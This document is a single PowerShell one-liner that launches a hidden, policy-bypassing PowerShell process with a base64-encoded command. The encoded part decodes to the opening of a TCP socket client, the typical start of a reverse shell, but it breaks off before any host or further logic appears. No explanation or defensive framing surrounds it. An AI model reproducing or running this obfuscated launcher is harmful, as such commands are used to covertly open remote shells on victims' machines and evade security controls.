Start-Process powershell.exe -ArgumentList "-nop -w hidden -ep bypass -e JABjAGwAaQBlAG4AdAAgAD0AIABOAGUAdwAtAE8AYgBqAGUAYwB0ACAAUwB5AHMAdABlAG0ALgBOAGUAdAAuAFMAbwBjAGsAZQB0AHMA"
